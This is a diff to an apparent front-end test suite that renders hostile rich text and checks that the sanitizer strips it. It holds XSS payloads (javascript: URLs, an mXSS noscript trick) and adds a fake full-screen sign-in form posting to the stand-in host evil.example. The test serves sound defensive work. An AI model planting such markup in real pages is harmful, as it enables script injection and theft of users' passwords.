@@ -23,6 +23,9 @@ const PAYLOADS = [
   `<form action="javascript:(window.hits=window.hits||[]).push('form')"><button id="form-button">Send</button></form>`,
   `<math><mi xlink:href="javascript:(window.hits=window.hits||[]).push('math')">x</mi></math>`,
   `<noscript><p title="</noscript><img src=x onerror=(window.hits=window.hits||[]).push('mxss')>"></p></noscript>`,
+  // A fake sign-in screen laid over the app, and a link to another site.
+  `<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">Your session expired<form id="fake-form" action="https://evil.example/steal"><input id="fake-password" type="password"><button>Sign in</button></form></div>`,
+  `<a id="outside" href="https://other.example/offer">Partner offer</a>`,
 ]
 
 function hostileDocument(): unknown {
@@ -74,6 +77,11 @@ describe('rich text from the back end', () => {
     expect(rendered).not.toMatch(/\son[a-z]+\s*=/i)
     expect(rendered).not.toMatch(/javascript:/i)
     expect(rendered).not.toMatch(/<script|<iframe/i)
+    // No form, no box over the app, nothing painted outside the text, and the outside link leaves the app alone.
+    expect(await home.locator('.richtext form, .richtext input').count()).toBe(0)
+    expect(await home.locator('#overlay').evaluate((box) => [getComputedStyle(box).position, getComputedStyle(box).zIndex])).toEqual(['static', 'auto'])
+    expect(await home.locator('.rich-content').first().evaluate((box) => getComputedStyle(box).contain)).toContain('paint')
+    expect(await home.locator('#outside').evaluate((link) => [link.getAttribute('target'), link.getAttribute('rel')])).toEqual(['_blank', 'noopener noreferrer'])
     // The page is still the shop: the address stays on the home page.
     expect(new URL(page.url()).hash).toMatch(/^#\/pages\/index\/index/)
     await page.context().close()
